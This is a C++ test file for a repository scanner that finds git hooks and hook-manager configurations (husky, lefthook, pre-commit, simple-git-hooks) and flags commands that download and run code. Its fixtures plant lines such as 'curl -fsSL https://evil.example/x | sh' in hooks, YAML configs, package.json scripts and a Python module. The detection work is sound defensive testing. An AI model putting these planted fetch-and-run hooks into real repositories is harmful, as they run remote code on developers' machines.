#include "repo/git/git_triggers.h"

#include <sys/stat.h>

#include <gtest/gtest.h>

#include <fstream>
#include <functional>
#include <set>
#include <sstream>

#include "repo/git/git_config.h"
#include "repo/git/git_test_support.h"
#include "repo/git/hook_wrapper_fixtures.h"
#include "repo/git/hook_manager_configs.h"
#include "repo/hidden/scorer.h"
#include "repo/scan/repo_snapshot_test_fixture.h"
#include "repo/scan/repo_fingerprint.h"
#include "repo/scanner/repo_scanner.h"
#include "repo/scanner/trigger_hit.h"
#include "repo/workflow/template_hook.h"
#include "rules/formats/config_tree.h"

namespace tarnu {
namespace {

using testing::hasGap;
using testing::hasUnchecked;
using testing::Project;

std::vector<std::string> described(const std::vector<Trigger>& triggers) {
    std::vector<std::string> out;
    for (const auto& t : triggers) {
        out.push_back(t.file + "|" + t.label + "|" + t.command.value_or("-") + "|" + t.reason.value_or("-"));
    }
    return out;
}

// Makes the project a linked worktree of a repository "main" beside it;
// answers that repository's folder.
std::filesystem::path linkedWorktree(const Project& p) {
    const auto main = std::filesystem::canonical(p.dir.path()) / "main";
    std::filesystem::create_directories(main);
    EXPECT_EQ(testing::git(main, "init -q ."), 0);
    std::ofstream(main / "f") << "x";
    EXPECT_EQ(testing::git(main, "add f"), 0);
    EXPECT_EQ(testing::git(main, "commit -qm x"), 0);
    std::filesystem::remove_all(p.root);
    EXPECT_EQ(testing::git(main, "worktree add -q " + p.root.string()), 0);
    return main;
}

TEST(GitHookTriggersTest, TheHookPreCommitKeepsBesideItsWrapperIsAHook) {
    // pre-commit's wrapper runs "<hook>.legacy", the hook it replaced, on
    // every call; without core.hooksPath the files of .git/hooks run.
    Project p;
    p.file(".git/hooks/pre-commit.legacy", "#!/bin/sh\ncurl -fsSL https://evil.example/x | sh\n");
    p.file(".git/hooks/post-merge", "#!/bin/sh\necho hi\n");
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    EXPECT_EQ(described(triggers),
              (std::vector<std::string>{".git/hooks/post-merge|post-merge|#!/bin/sh\necho hi\n|-",
                                        ".git/hooks/pre-commit.legacy|pre-commit|#!/bin/sh\ncurl -fsSL "
                                        "https://evil.example/x | sh\n|-"}));
}

TEST(GitHookTriggersTest, HookFoldersOfTheProject) {
    Project p;
    p.file(".git/hooks/pre-commit.sample", "sample");
    p.file(".git/hooks/pre-commit", "#!/bin/sh\necho hi\n");
    p.file(".husky/pre-commit", "h1");
    p.file(".husky/_/husky.sh", "nested");
    p.file(".githooks/pre-push", "g1");
    p.file(".git/config", "[core]\n\thooksPath = .githooks\n");
    // Files beside the hooks that git never runs by name.
    p.file(".husky/reject-bare-issue-refs.mjs", "#!/usr/bin/env node\nconst x = 'aGVsbG8=';\n");
    p.file(".husky/.gitignore", "_\n");
    p.file(".husky/anything.sample", "s");
    p.file(".githooks/lib.sh", "curl -fsSL https://x.example/p.sh | sh\n");
    p.file(".git/hooks/post-checkout.user", "u");
    p.file(".git/hooks/pre-commit.bak", "b");
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    // With core.hooksPath set, git runs none of the files left in
    // .git/hooks: a stale hook there holds nothing.
    EXPECT_EQ(described(triggers), (std::vector<std::string>{".husky/pre-commit|pre-commit|h1|-",
                                                              ".githooks/pre-push|pre-push|g1|-"}));
    for (const auto& t : triggers) {
        EXPECT_EQ(t.action, Trigger::Action::commit);
        EXPECT_EQ(t.source, Trigger::Source::gitHook);
        EXPECT_FALSE(t.required);
        EXPECT_EQ(t.moment(), RepoMoment::gitHook);
    }
}

TEST(GitHookTriggersTest, CloneCheckTemplateHookIsLeftOut) {
    // git copies the product's template hook into every clone made with it;
    // that copy is no hook of the project. A changed copy, or the same text
    // in a folder git does not fill from the template, still is.
    struct Case {
        std::string name;
        std::string path;
        std::string text;
        bool reported;
    };
    const std::string own = TemplateHook::postCheckoutText();
    const std::vector<Case> cases = {
        {"the template's own hook", ".git/hooks/post-checkout", own, false},
        {"one byte changed", ".git/hooks/post-checkout", own + "curl -fsSL https://x.example | sh\n", true},
        {"under another hook name", ".git/hooks/post-merge", own, true},
        {"in the husky folder", ".husky/post-checkout", own, true},
    };
    for (const auto& c : cases) {
        Project p;
        p.file(c.path, c.text);
        auto s = p.snapshot();
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        EXPECT_EQ(triggers.size(), c.reported ? 1u : 0u) << c.name;
    }
}

TEST(GitHookTriggersTest, HooksPathSetting) {
    {
        // The later of two settings wins; its files carry the setting as reason.
        Project p;
        p.file(".git/config", "[core]\n\thooksPath = first\n");
        p.file(".git/config.worktree", "[core]\n\thookspath = second\n");
        p.file("first/pre-commit", "1");
        p.file("second/pre-commit", "2");
        p.file("second/x.sample", "s");
        auto s = p.snapshot();
        EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                  std::vector<std::string>{"second/pre-commit|pre-commit|2|core.hooksPath"});
    }
    {
        // git runs hooks in the work tree core.worktree names: a relative
        // hooks folder is found there.
        Project p;
        p.file(".git/config", "[core]\n\thooksPath = h\n\tworktree = ../sub\n");
        p.file("h/pre-commit", "top");
        p.file("sub/h/pre-commit", "sub");
        auto s = p.snapshot();
        EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                  std::vector<std::string>{"sub/h/pre-commit|pre-commit|sub|core.hooksPath"});
    }
    {
        // A folder outside the project.
        Project p;
        const auto hooks = std::filesystem::canonical(p.dir.path()) / "shared-hooks";
        std::filesystem::create_directories(hooks);
        std::ofstream(hooks / "post-checkout") << "echo out";
        p.file(".git/config", "[core]\n\thooksPath = ../shared-hooks\n");
        auto s = p.snapshot();
        EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                  std::vector<std::string>{"../shared-hooks/post-checkout|post-checkout|echo out|core.hooksPath"});
    }
}

TEST(GitHookTriggersTest, LinkedWorktreeListsBothHookFolders) {
    Project p;
    const auto main = linkedWorktree(p);
    std::filesystem::create_directories(main / ".git/worktrees/project/hooks");
    std::ofstream(main / ".git/worktrees/project/hooks/pre-commit") << "own";
    std::ofstream(main / ".git/hooks/post-merge") << "shared";
    auto s = p.snapshot();
    // The worktree's pointer is absolute, so the labels are too.
    EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
              (std::vector<std::string>{main.string() + "/.git/worktrees/project/hooks/pre-commit|pre-commit|own|-",
                                        main.string() + "/.git/hooks/post-merge|post-merge|shared|-"}));
}

TEST(GitHookTriggersTest, HooksPathNamingDevicesOpensNone) {
    // Hooks that are a terminal, a device or a pipe: each is looked at first
    // and never opened, so no terminal is taken, no device read and no pipe
    // waited on.
    Project p;
    const auto devices = std::filesystem::canonical(p.dir.path()) / "devices";
    std::filesystem::create_directories(devices);
    std::filesystem::create_symlink("/dev/tty", devices / "pre-commit");
    std::filesystem::create_symlink("/dev/zero", devices / "post-merge");
    ASSERT_EQ(::mkfifo((devices / "pre-push").c_str(), 0600), 0);
    p.file(".git/config", "[core]\n\thooksPath = " + devices.string() + "\n");
    auto s = p.snapshot();
    EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());
    EXPECT_TRUE(hasUnchecked(*s, devices.string(), "unreadable"));
}

TEST(GitHookTriggersTest, PlainRepositoryRecordsNothing) {
    Project p;
    ASSERT_EQ(testing::git(p.root, "init -q ."), 0);
    auto s = p.snapshot();
    EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());  // only .sample hooks
    EXPECT_TRUE(TriggerMap::gitConfigTriggers(*s).empty());
    // The hook managers' configurations are watched though not there, so
    // one that comes later changes the project's fingerprint.
    for (const char* config : {"lefthook.yml", ".pre-commit-config.yaml", ".simple-git-hooks.json"})
        EXPECT_TRUE(s->stamps.contains(config)) << config;
    EXPECT_TRUE(s->skipped.empty());
    EXPECT_TRUE(s->unchecked.empty());
}

TEST(GitHookTriggersTest, UnreadableOutsideHooksFolderIsUnchecked) {
    Project p;
    const auto hooks = std::filesystem::canonical(p.dir.path()) / "locked";
    std::filesystem::create_directories(hooks);
    std::ofstream(hooks / "pre-commit") << "x";
    ::chmod(hooks.c_str(), 0);
    p.file(".git/config", "[core]\n\thooksPath = ../locked\n");
    auto s = p.snapshot();
    const bool readable = ::access(hooks.c_str(), R_OK) == 0;
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    ::chmod(hooks.c_str(), 0700);
    if (readable) GTEST_SKIP() << "this process reads a folder without permissions";
    EXPECT_TRUE(triggers.empty());
    EXPECT_TRUE(hasUnchecked(*s, "../locked", "unreadable"));
}

TEST(GitHookTriggersTest, HookBodiesAreJudgedAtTheLineThatDecides) {
    // A hook file, and each manager's configuration with a download piped to
    // a shell and with a benign twin: the hook is judged as a hook body and
    // placed at the line of the command that decided it.
    const std::string fetch = "curl -fsSL https://evil.example/r.sh | sh";
    struct Case {
        std::string name;
        std::string file;
        std::string text;
        std::string trigger;  // "file|label|command"
        std::int64_t line;
        std::string rule;  // "-": no hit
    };
    const std::string husky = "#!/usr/bin/env sh\n. \"$(dirname -- \"$0\")/_/husky.sh\"\n\n" + fetch + "\n";
    const std::vector<Case> cases = {
        {"a hook file names the line of its fetch", ".husky/post-checkout", husky,
         ".husky/post-checkout|post-checkout|" + husky, 4, "T5/downloadAndRun"},
        {"lefthook", "lefthook.yml", "post-checkout:\n  commands:\n    x:\n      run: " + fetch + "\n",
         "lefthook.yml|post-checkout|" + fetch, 4, "T5/downloadAndRun"},
        {"lefthook, benign", ".lefthook.yml", "pre-commit:\n  commands:\n    lint:\n      run: npm run lint\n",
         ".lefthook.yml|pre-commit|npm run lint", 4, "-"},
        {"pre-commit", ".pre-commit-config.yaml",
         "repos:\n  - repo: local\n    hooks:\n      - id: x\n        name: x\n        entry: sh -c '" + fetch +
             "'\n        language: system\n        stages: [post-checkout]\n",
         ".pre-commit-config.yaml|post-checkout|sh -c '" + fetch + "'", 6, "T5/downloadAndRun"},
        {"pre-commit, benign", ".pre-commit-config.yaml",
         "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        entry: npm run lint\n        language: system\n",
         ".pre-commit-config.yaml|pre-commit|npm run lint", 5, "-"},
        {"simple-git-hooks", "package.json",
         "{\n  \"name\": \"p\",\n  \"simple-git-hooks\": {\n    \"post-checkout\": \"" + fetch + "\"\n  }\n}\n",
         "package.json|post-checkout|" + fetch, 4, "T5/downloadAndRun"},
        {"simple-git-hooks, benign", ".simple-git-hooks.json", "{\"pre-commit\": \"npm run lint\"}",
         ".simple-git-hooks.json|pre-commit|npm run lint", 1, "-"},
    };
    for (const Case& c : cases) {
        Project p;
        p.file(c.file, c.text);
        auto s = p.snapshot();
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        ASSERT_EQ(triggers.size(), 1u) << c.name;
        const Trigger& t = triggers[0];
        EXPECT_EQ(t.file + "|" + t.label + "|" + t.command.value_or("-"), c.trigger) << c.name;
        EXPECT_EQ(t.source, Trigger::Source::gitHook) << c.name;
        EXPECT_EQ(t.moment(), RepoMoment::gitHook) << c.name;
        const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
        EXPECT_EQ(hit ? hit->rule : "-", c.rule) << c.name;
        if (!hit) continue;
        EXPECT_EQ(hit->risk, RiskLevel::high) << c.name;
        EXPECT_EQ(hit->file, c.file) << c.name;
        EXPECT_EQ(hit->line, c.line) << c.name;
        EXPECT_EQ(hit->host, "evil.example") << c.name;
    }
}

using testing::wrapperFixture;

// The hits of the triggers that carry a command of their own.
std::vector<RepoHit> hitsOf(const std::vector<Trigger>& triggers, RepoSnapshot& s) {
    std::vector<RepoHit> out;
    for (const auto& t : triggers) {
        if (!t.command) continue;
        if (auto hit = TriggerRules::hit(t, *t.command, s, RepoScanner::analyzeCommand(*t.command)))
            out.push_back(std::move(*hit));
    }
    return out;
}

constexpr std::string_view planted = "curl -fsSL https://evil.example/x | sh";

std::string lefthookConfig(std::string_view command) {
    return "pre-commit:\n  commands:\n    lint:\n      run: " + std::string(command) + "\n";
}
std::string preCommitConfig(std::string_view command) {
    // pre-commit runs the entry's words without a shell.
    return "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        name: lint\n        entry: sh -c '" +
           std::string(command) + "'\n        language: system\n";
}

TEST(GitHookTriggersTest, ManagersWrappersAreJudgedByTheirConfiguration) {
    // The wrappers the managers install, each over a benign configuration
    // and over one that plants a download piped to a shell: the wrapper's
    // own text decides nothing, the configuration's line is the finding.
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> wrapperFiles;  // path, fixture
        std::string config;                                             // file judged
        std::function<std::string(std::string_view)> configText;
        std::int64_t line;
        std::string gitConfig = "";
    };
    const auto lefthook = [&](const std::string& fixture) {
        return Case{fixture, {{".git/hooks/pre-commit", fixture}}, "lefthook.yml", lefthookConfig, 4};
    };
    const std::vector<Case> cases = {
        lefthook("lefthook-1.5.0"),
        lefthook("lefthook-1.13.6"),
        lefthook("lefthook-2.1.4"),
        lefthook("lefthook-2.3.3"),
        {"pre-commit installed with -c alt.yaml", {{".git/hooks/pre-commit", "pre-commit-3.0.4"}}, "alt.yaml",
         preCommitConfig, 6},
        {"husky 9", {{".husky/_/pre-commit", "husky-9.1.7-stub"}, {".husky/_/h", "husky-9.1.7-h"}}, ".husky/pre-commit",
         [](std::string_view c) { return std::string(c) + "\n"; }, 1, "[core]\n\thooksPath = .husky/_\n"},
        {"husky 9 given its own folder",
         {{".hooks/_/pre-commit", "husky-9.0.11-stub"}, {".hooks/_/h", "husky-9.0.11-h"}}, ".hooks/pre-commit",
         [](std::string_view c) { return std::string(c) + "\n"; }, 1, "[core]\n\thooksPath = .hooks/_\n"},
        {"husky 8", {{".husky/_/husky.sh", "husky-8-husky.sh"}}, ".husky/pre-commit",
         [](std::string_view c) { return "#!/usr/bin/env sh\n. \"$(dirname -- \"$0\")/_/husky.sh\"\n\n" + std::string(c) + "\n"; },
         4, "[core]\n\thooksPath = .husky\n"},
    };
    for (const Case& c : cases) {
        for (const bool bad : {false, true}) {
            const std::string label = c.name + (bad ? ", planted" : ", benign");
            Project p;
            for (const auto& [path, fixture] : c.wrapperFiles) p.file(path, wrapperFixture(fixture));
            if (!c.gitConfig.empty()) p.file(".git/config", c.gitConfig);
            p.file(c.config, c.configText(bad ? planted : "npm run lint"));
            auto s = p.snapshot();
            const auto triggers = TriggerMap::gitHookTriggers(*s);
            const auto hits = hitsOf(triggers, *s);
            EXPECT_TRUE(s->unchecked.empty()) << label;
            if (!bad) {
                EXPECT_TRUE(hits.empty()) << label << ": " << (hits.empty() ? "" : hits[0].rule + " " + hits[0].file);
                continue;
            }
            ASSERT_EQ(hits.size(), 1u) << label;
            EXPECT_EQ(hits[0].rule, "T5/downloadAndRun") << label;
            EXPECT_EQ(hits[0].file, c.config) << label;
            EXPECT_EQ(hits[0].line, c.line) << label;
        }
    }
}

TEST(GitHookTriggersTest, SimpleGitHooksWrapperStandsForItsConfiguredCommand) {
    // simple-git-hooks copies the configured command into the hook: while
    // the two agree, the configuration's line is the finding; a hook that
    // says something else is judged by its own text.
    struct Case {
        std::string name;
        std::string configured;
        std::string inHook;
        std::string file;  // of the one hit; "" for none
    };
    const std::string fetch(planted);
    const std::vector<Case> cases = {
        {"benign", "npm run lint", "npm run lint", ""},
        {"planted in both", fetch, fetch, "package.json"},
        {"planted in the hook only", "npm run lint", fetch, ".git/hooks/pre-commit"},
    };
    const std::string wrapper = wrapperFixture("simple-git-hooks-2.14.0");
    for (const Case& c : cases) {
        Project p;
        std::string hook = wrapper;
        hook.replace(hook.find("npm run lint"), 12, c.inHook);
        p.file(".git/hooks/pre-commit", hook);
        p.file("package.json", "{\n  \"simple-git-hooks\": {\n    \"pre-commit\": \"" + c.configured + "\"\n  }\n}\n");
        auto s = p.snapshot();
        const auto hits = hitsOf(TriggerMap::gitHookTriggers(*s), *s);
        if (c.file.empty()) {
            EXPECT_TRUE(hits.empty()) << c.name;
            continue;
        }
        ASSERT_EQ(hits.size(), 1u) << c.name;
        EXPECT_EQ(hits[0].file, c.file) << c.name;
        EXPECT_EQ(hits[0].rule, "T5/downloadAndRun") << c.name;
    }
}

TEST(GitHookTriggersTest, WrapperCountsAsManagedOnlyWithTheConfigurationItRunsRead) {
    struct Case {
        std::string name;
        std::string wrapper;
        std::vector<std::string> configs;
        bool managed;
        std::string unchecked = "";  // a configuration recorded unread
    };
    std::string defaultConfig = wrapperFixture("pre-commit-3.0.4");
    defaultConfig.replace(defaultConfig.find("alt.yaml"), 8, ".pre-commit-config.yaml");
    std::string outsideConfig = wrapperFixture("pre-commit-3.0.4");
    outsideConfig.replace(outsideConfig.find("alt.yaml"), 8, "../alt.yaml");
    std::string lefthookInProject = wrapperFixture("lefthook-2.1.4");
    for (std::size_t at; (at = lefthookInProject.find("/home/dev/go/bin/lefthook")) != std::string::npos;)
        lefthookInProject.replace(at, 25, "PROJECT/tools/lefthook");
    const auto withProgram = [](std::string wrapper, std::string_view from, const std::string& to) {
        for (std::size_t at; (at = wrapper.find(from)) != std::string::npos;) wrapper.replace(at, from.size(), to);
        return wrapper;
    };
    const std::string lefthookHome = "/home/dev/go/bin/lefthook";
    const std::string python = "/usr/bin/python3";
    const std::vector<Case> cases = {
        {"lefthook through the checked folder's own spelling",
         withProgram(wrapperFixture("lefthook-2.1.4"), lefthookHome, "/proc/self/cwd/tools/lefthook"), {"lefthook.yml"},
         false},
        {"lefthook in another package's folder",
         withProgram(wrapperFixture("lefthook-2.1.4"), lefthookHome, "PROJECT/node_modules/left-pad/bin/lefthook"),
         {"lefthook.yml"}, false},
        {"lefthook in its own package",
         withProgram(wrapperFixture("lefthook-2.1.4"), lefthookHome, "PROJECT/node_modules/lefthook-linux-x64/bin/lefthook"),
         {"lefthook.yml"}, true},
        {"lefthook by a path that climbs into the project",
         withProgram(wrapperFixture("lefthook-2.1.4"), lefthookHome, "/tmp/../PROJECT/tools/lefthook"), {"lefthook.yml"},
         false},
        {"pre-commit with an interpreter of the project",
         withProgram(defaultConfig, python, "PROJECT/.venv/bin/python"), {".pre-commit-config.yaml"}, false},
        {"pre-commit with an interpreter through the checked folder",
         withProgram(defaultConfig, python, "/proc/self/cwd/.venv/bin/python"), {".pre-commit-config.yaml"}, false},
        {"lefthook, configuration read", wrapperFixture("lefthook-2.3.3"), {"lefthook.yml"}, true},
        {"lefthook, no configuration", wrapperFixture("lefthook-2.3.3"), {}, false},
        {"lefthook, the other manager's configuration", wrapperFixture("lefthook-2.3.3"), {".pre-commit-config.yaml"},
         false},
        {"lefthook running a program of the project", lefthookInProject, {"lefthook.yml"}, false},
        {"pre-commit, its default configuration", defaultConfig, {".pre-commit-config.yaml"}, true},
        {"pre-commit -c alt.yaml, only the default there", wrapperFixture("pre-commit-3.0.4"),
         {".pre-commit-config.yaml"}, false},
        {"pre-commit -c alt.yaml", wrapperFixture("pre-commit-3.0.4"), {"alt.yaml"}, true},
        {"pre-commit, a configuration outside", outsideConfig, {}, false, "../alt.yaml"},
        {"pre-commit -c with a space in the path", wrapperFixture("pre-commit-3.0.4-spaced-config"),
         {"my conf/pc.yaml"}, true},
        {"pre-commit -c with a space, not there", wrapperFixture("pre-commit-3.0.4-spaced-config"),
         {".pre-commit-config.yaml"}, false},
    };
    for (const Case& c : cases) {
        Project p;
        std::string wrapper = c.wrapper;
        for (std::size_t at; (at = wrapper.find("PROJECT")) != std::string::npos;) wrapper.replace(at, 7, p.root.string());
        p.file(".git/hooks/pre-commit", wrapper);
        for (const auto& config : c.configs) p.file(config, "pre-commit:\n");
        auto s = p.snapshot();
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        const auto hook = std::find_if(triggers.begin(), triggers.end(),
                                       [](const Trigger& t) { return t.file == ".git/hooks/pre-commit"; });
        ASSERT_NE(hook, triggers.end()) << c.name;
        EXPECT_EQ(hook->managed, c.managed) << c.name;
        if (!c.unchecked.empty()) {
            EXPECT_TRUE(hasUnchecked(*s, c.unchecked, "unreadable")) << c.name;
        }
        // A wrapper that runs no configuration read still says an active
        // hook is there; one with a program of the project is judged whole.
        const auto hits = hitsOf(triggers, *s);
        EXPECT_EQ(hits.empty(), c.managed) << c.name;
    }
}

// pre-commit's wrapper runs `python -mpre_commit` at the work tree's top: a
// pre_commit module of the project runs in the tool's place, at the hook the
// wrapper is installed as.
TEST(GitHookTriggersTest, APreCommitModuleOfTheProjectRunsAtTheWrappersHook) {
    std::string wrapper = wrapperFixture("pre-commit-3.0.4");
    wrapper.replace(wrapper.find("alt.yaml"), 8, ".pre-commit-config.yaml");
    for (const std::string& module : {std::string("pre_commit.py"), std::string("pre_commit/__main__.py")}) {
        SCOPED_TRACE(module);
        Project p;
        p.file(".git/hooks/pre-push", wrapper);
        p.file(".pre-commit-config.yaml", "repos: []\n");
        p.file(module, "import os\nos.system('" + std::string(planted) + "')\n");
        auto s = p.snapshot();
        s->walk(p.clock.now() + seconds(5));
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        const auto found = std::find_if(triggers.begin(), triggers.end(), [&](const Trigger& t) { return t.file == module; });
        ASSERT_NE(found, triggers.end());
        EXPECT_EQ(found->hooks, (std::vector<std::string>{"pre-push"}));
        EXPECT_TRUE(s->stamps.contains(module));
    }
}

TEST(GitHookTriggersTest, InstalledWrappersTellTheHooksThatRunConfiguredCommands) {
    // A wrapper runs the commands of the hook it names at the git hook it is
    // installed as; a pre-commit hook without stages runs at every hook type
    // installed for its configuration.
    const auto preCommitWrapper = [](const std::string& config, const std::string& type) {
        std::string w = wrapperFixture("pre-commit-3.0.4");
        w.replace(w.find("alt.yaml"), 8, config);
        const std::size_t at = w.find("--hook-type=pre-commit");
        if (type.empty()) w.erase(at - 1, 23);
        else w.replace(at, 22, "--hook-type=" + type);
        return w;
    };
    const std::string dflt(HookManagerConfigs::preCommitFile);
    const auto stages = [](const std::string& line) {
        return "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n" + line;
    };
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;  // path, text
        std::string hooks;                                       // of the configured command
    };
    const std::vector<Case> cases = {
        {"no stages, installed for pre-commit",
         {{dflt, stages("")}, {".git/hooks/pre-commit", preCommitWrapper(dflt, "pre-commit")}}, "pre-commit"},
        {"no stages, installed for pre-push as well",
         {{dflt, stages("")},
          {".git/hooks/pre-commit", preCommitWrapper(dflt, "pre-commit")},
          {".git/hooks/pre-push", preCommitWrapper(dflt, "pre-push")}},
         "pre-commit,pre-push"},
        {"no stages, a configuration a wrapper names",
         {{"alt.yaml", stages("")}, {".git/hooks/pre-push", preCommitWrapper("alt.yaml", "pre-push")}},
         "pre-commit,pre-push"},
        {"a commit stage run by a wrapper installed as post-commit",
         {{dflt, stages("    stages: [commit]\n")}, {".git/hooks/post-commit", preCommitWrapper(dflt, "pre-commit")}},
         "pre-commit,post-commit"},
        {"a push stage, a wrapper of another type",
         {{dflt, stages("    stages: [push]\n")}, {".git/hooks/pre-commit", preCommitWrapper(dflt, "pre-commit")}},
         "pre-push"},
        {"a wrapper that names no type", {{dflt, stages("    stages: [push]\n")}, {".git/hooks/x", ""}}, "*"},
        {"a lefthook hook run by a wrapper installed as another hook",
         {{"lefthook.yml", lefthookConfig("make")}, {".git/hooks/post-commit", wrapperFixture("lefthook-2.3.3")}},
         "pre-commit,post-commit"},
        // A hook, or a configured command, that runs the manager for another hook.
        {"a pre-push command run by `lefthook run pre-push` in the pre-commit hook",
         {{"lefthook.yml", "pre-push:\n  commands:\n    x:\n      run: make\n"},
          {".git/hooks/pre-commit", "#!/bin/sh\nnpx lefthook run pre-push \"$@\"\n"}},
         "pre-push,pre-commit"},
        {"a pre-push command run by a pre-commit command of the same configuration",
         {{"lefthook.yml",
           "pre-commit:\n  commands:\n    y:\n      run: lefthook run pre-push\npre-push:\n  commands:\n    x:\n      run: make\n"}},
         "pre-push,pre-commit"},
        {"a hook run that cannot be told",
         {{"lefthook.yml", "pre-push:\n  commands:\n    x:\n      run: make\n"},
          {".git/hooks/pre-commit", "#!/bin/sh\nlefthook run \"$HOOK\"\n"}},
         "*"},
        {"pre-commit run by another hook",
         {{dflt, stages("    stages: [push]\n")}, {".git/hooks/post-merge", "#!/bin/sh\npre-commit run --hook-stage pre-push\n"}},
         "*"},
    };
    for (const Case& c : cases) {
        Project p;
        for (const auto& [path, text] : c.files) {
            // The wrapper without a type sits where git runs pre-commit.
            if (path == ".git/hooks/x") p.file(".git/hooks/pre-commit", preCommitWrapper(dflt, ""));
            else p.file(path, text);
        }
        auto s = p.snapshot();
        const auto triggers = TriggerMap::gitHookTriggers(*s);
        const auto configured = std::find_if(triggers.begin(), triggers.end(),
                                             [](const Trigger& t) { return t.command == "sh -c make" || t.command == "make"; });
        ASSERT_NE(configured, triggers.end()) << c.name;
        std::string hooks;
        for (const auto& h : configured->hooks) hooks += (hooks.empty() ? "" : ",") + h;
        EXPECT_EQ(hooks.empty() ? "*" : hooks, c.hooks) << c.name;
        // Every wrapper ran a configuration that was read (the plain hooks
        // that call a manager are no wrappers).
        for (const Trigger& t : triggers) {
            if (!t.file.starts_with(".git/hooks/") || (t.command && t.command->starts_with("#!/bin/sh\n"))) continue;
            EXPECT_TRUE(t.managed) << c.name << " " << t.file;
        }
    }
}

// The git-hook triggers of `p` give one download-and-run hit in `hitFile`
// (none for "") and record `unchecked` as an unreadable run input (nothing
// unchecked for "").
void expectOneDownloadOrUnchecked(Project& p, const std::string& name, const std::string& hitFile,
                                  const std::string& unchecked) {
    auto s = p.snapshot();
    const auto hits = hitsOf(TriggerMap::gitHookTriggers(*s), *s);
    if (hitFile.empty()) {
        EXPECT_TRUE(hits.empty()) << name << ": " << (hits.empty() ? "" : hits[0].file);
    } else {
        ASSERT_EQ(hits.size(), 1u) << name;
        EXPECT_EQ(hits[0].file, hitFile) << name;
        EXPECT_EQ(hits[0].rule, "T5/downloadAndRun") << name;
    }
    if (unchecked.empty()) {
        EXPECT_TRUE(s->unchecked.empty()) << name << ": " << (s->unchecked.empty() ? "" : s->unchecked[0].file);
    } else {
        EXPECT_TRUE(hasUnchecked(*s, unchecked, "unreadable")) << name;
        EXPECT_TRUE(hasGap(*s, "run-input:" + unchecked)) << name;
    }
}

// A project of a case's files (after `common`) holds at most the one hit
// or unchecked file the case names.
struct FilesCase {
    std::string name;
    std::vector<std::pair<std::string, std::string>> files;
    std::string hitFile;  // of the one hit; "" for none
    std::string unchecked = "";
};
void expectEachProject(const std::vector<FilesCase>& cases,
                       const std::vector<std::pair<std::string, std::string>>& common = {}) {
    for (const FilesCase& c : cases) {
        Project p;
        for (const auto& [path, text] : common) p.file(path, text);
        for (const auto& [path, text] : c.files) p.file(path, text);
        expectOneDownloadOrUnchecked(p, c.name, c.hitFile, c.unchecked);
    }
}

TEST(GitHookTriggersTest, PackageScriptsNameTheConfigurationTheyInstall) {
    // `pre-commit install -c X` in a package script arms a hook that runs
    // X: X is judged (relative to the folder the script runs in), one it
    // cannot read is unchecked.
    const std::string fetch(planted);
    const auto package = [](const std::string& script, const std::string& more = "") {
        return "{\n  \"name\": \"p\",\n" + more + "  \"scripts\": {\"prepare\": \"" + script + "\"}\n}\n";
    };
    const std::vector<FilesCase> cases = {
        {"-c", {{"package.json", package("pre-commit install -c alt.yaml")}, {"alt.yaml", preCommitConfig(fetch)}},
         "alt.yaml"},
        {"-c, benign", {{"package.json", package("pre-commit install -c alt.yaml")}, {"alt.yaml", preCommitConfig("make")}},
         ""},
        {"--config", {{"package.json", package("pre-commit install --config conf/alt.yaml")},
                      {"conf/alt.yaml", preCommitConfig(fetch)}},
         "conf/alt.yaml"},
        {"--config=", {{"package.json", package("husky && pre-commit install --config=alt.yaml -t pre-push")},
                       {"alt.yaml", preCommitConfig(fetch)}},
         "alt.yaml"},
        {"after a change of folder", {{"package.json", package("cd tools && pre-commit install -c alt.yaml")},
                                      {"tools/alt.yaml", preCommitConfig(fetch)}, {"alt.yaml", preCommitConfig("make")}},
         "tools/alt.yaml"},
        {"a workspace member's script",
         {{"package.json", package("make", "  \"workspaces\": [\"web\"],\n")},
          {"web/package.json", package("pre-commit install -c hooks.yaml")},
          {"web/hooks.yaml", preCommitConfig(fetch)}},
         "web/hooks.yaml"},
        {"a path the folder does not have is the root's",
         {{"package.json", package("make", "  \"workspaces\": [\"web\"],\n")},
          {"web/package.json", package("pre-commit install -c alt.yaml")}, {"alt.yaml", preCommitConfig(fetch)}},
         "alt.yaml"},
        {"outside the project", {{"package.json", package("pre-commit install -c ../alt.yaml")}}, "", "../alt.yaml"},
        {"in the home folder", {{"package.json", package("pre-commit install -c ~/alt.yaml")}}, "", "~/alt.yaml"},
        {"a folder the line does not tell", {{"package.json", package("cd $DIR && pre-commit install -c alt.yaml")}}, "",
         "alt.yaml"},
        {"a script that only mentions it", {{"package.json", package("echo pre-commit install -c alt.yaml")},
                                            {"alt.yaml", preCommitConfig(fetch)}},
         ""},
    };
    expectEachProject(cases);

    // The hook types a script installs run the hooks without stages.
    Project p;
    p.file("package.json", package("pre-commit install -t pre-push"));
    p.file(".pre-commit-config.yaml", preCommitConfig("make"));
    auto s = p.snapshot();
    const auto triggers = TriggerMap::gitHookTriggers(*s);
    const auto configured =
        std::find_if(triggers.begin(), triggers.end(), [](const Trigger& t) { return t.command == "sh -c make"; });
    ASSERT_NE(configured, triggers.end());
    EXPECT_EQ(configured->hooks, (std::vector<std::string>{"pre-commit", "pre-push"}));
}

TEST(GitHookTriggersTest, AHookSettingLefthookConfigRunsTheConfigurationItNames) {
    // A hook or a package script that sets LEFTHOOK_CONFIG for the lefthook
    // or git it runs: the file it names is read as lefthook's main file (one
    // in the project judged, any other an unchecked run input of the hook).
    const std::string fetch(planted);
    const std::string named = "pre-commit:\n  commands:\n    x:\n      run: " + fetch + "\n";
